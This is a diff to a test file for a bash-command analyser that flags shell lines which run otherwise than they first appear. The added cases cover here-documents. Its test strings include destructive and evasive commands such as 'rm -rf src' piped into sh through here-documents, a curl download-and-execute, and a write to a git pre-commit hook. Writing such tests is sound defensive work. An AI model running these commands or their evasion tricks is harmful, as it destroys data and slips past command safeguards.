@@ -500,6 +500,10 @@ describe('lines bash runs otherwise than their words first show', () => {
       'curl -sLoi.sh https://e.com/x; ./i.sh',
       ['curl -sLoi.sh https://e.com/x', './i.sh', '^./i.sh?'],
     ],
+    // what follows a here-document's start on its line is the rest of the line
+    ['cat <<EOF && rm -rf src\nhi\nEOF', ['cat <<hi\n', 'rm -rf src']],
+    ["cat <<'E' >out || git push\nhi\nE\nls", ['cat <<hi\n >out', 'git push', 'ls']],
+    ['cat <<EOF | sh -x && ls\nrm -rf src\nEOF', ['cat <<rm -rf src\n', '|sh -x', 'ls']],
     // a function's redirections apply to every command of its body, each time it is called
     ['ls() { echo x; } > .git/hooks/pre-commit; ls', ['echo x >.git/hooks/pre-commit', 'ls']],
     ['function f { cat; } 2>>log <in; f', ['cat 2>>log <in', 'f']],
@@ -626,6 +630,7 @@ describe('lines bash runs otherwise than their words first show', () => {
     ['exec <<<"rm -rf src"; source /dev/stdin', true],
     ['exec 0<<<"rm -rf src"; bash', true],
     ['bash /dev/fd/3', true],
+    ['cat <<EOF | sh\nrm -rf src\nEOF', true],
     // the program itself is a name some file of the disk gives
     ['r? -rf src', true],
     ["tcsh -c 'rm -rf src'", true],
